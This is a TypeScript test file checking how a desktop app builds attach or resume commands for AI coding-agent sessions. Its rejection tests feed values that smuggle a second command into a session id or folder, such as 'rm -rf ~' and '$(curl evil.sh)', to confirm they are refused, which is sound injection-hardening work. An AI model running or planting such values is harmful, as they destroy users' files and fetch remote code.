import { describe, expect, it } from "vitest";
import { sessionCommand } from "../../desktop/wrappers";
import { sessionTarget } from "./session";

const ID = "0f3a9c2e-41b7-4d1e-9a6b-2c8e5f7d1a04";

describe("sessionTarget", () => {
  it.each<[string, string, Record<string, unknown> | null | undefined, unknown]>([
    ["no session", "succeeded", null, null],
    ["no folder", "succeeded", { sessionId: ID }, null],
    ["an ACP runtime", "succeeded", { runtime: "acp", workdir: "/w", sessionId: ID }, null],
    [
      "a visible session attaches to its short id first",
      "running",
      { mode: "visible", workdir: "/w", shortId: "a1b2c3", sessionId: ID },
      { mode: "attach", id: "a1b2c3", workdir: "/w", runtime: "claude-code" },
    ],
    [
      "a visible Codex session attaches to its session id",
      "running",
      { mode: "visible", runtime: "codex", workdir: "/w", sessionId: ID },
      { mode: "attach", id: ID, workdir: "/w", runtime: "codex" },
    ],
    [
      "a visible Claude Code session without a short id resumes once it stops",
      "failed",
      { mode: "visible", workdir: "/w", sessionId: ID },
      { mode: "resume", id: ID, workdir: "/w", runtime: "claude-code" },
    ],
    [
      "a kept session can't be resumed while it runs",
      "running",
      { workdir: "/w", sessionId: ID },
      null,
    ],
    [
      "a kept session resumes after the run",
      "interrupted",
      { mode: "background", workdir: "~/code/app", sessionId: ID },
      { mode: "resume", id: ID, workdir: "~/code/app", runtime: "claude-code" },
    ],
    ["only a note", "succeeded", { workdir: "/w", note: "Kept on the laptop" }, null],
  ])("%s", (_, status, session, target) => {
    expect(sessionTarget({ status, session })).toEqual(target);
  });

  it.each([
    ["an id with a command in it", { sessionId: "abc123; rm -rf ~" }],
    ["an id with a substitution", { sessionId: "$(curl evil.sh)" }],
    ["an id too short", { sessionId: "abc12" }],
    ["an id too long", { sessionId: `${ID}0` }],
    ["an id with letters past f", { sessionId: "abcdefg" }],
    ["a short id with a space", { mode: "visible", shortId: "a1b2c3 --x", sessionId: ID }],
    ["a folder with a line break", { sessionId: ID, workdir: "/w\nrm -rf ~" }],
    ["a folder with an escape", { sessionId: ID, workdir: "/w\u001b[2J" }],
    ["a folder that is blank", { sessionId: ID, workdir: "   " }],
  ])("gives nothing to show or copy for %s", (_, session) => {
    const run = { status: "succeeded", session: { workdir: "/w", ...session } };
    expect(sessionTarget(run)).toBeNull();
  });

  it("gives a target whose command is the one shown and copied", () => {
    const target = sessionTarget({
      status: "succeeded",
      session: { workdir: "/home/mira/it's here", sessionId: ID },
    })!;
    expect(sessionCommand(target)).toBe(`cd '/home/mira/it'\\''s here' && claude --resume ${ID}`);
  });
});
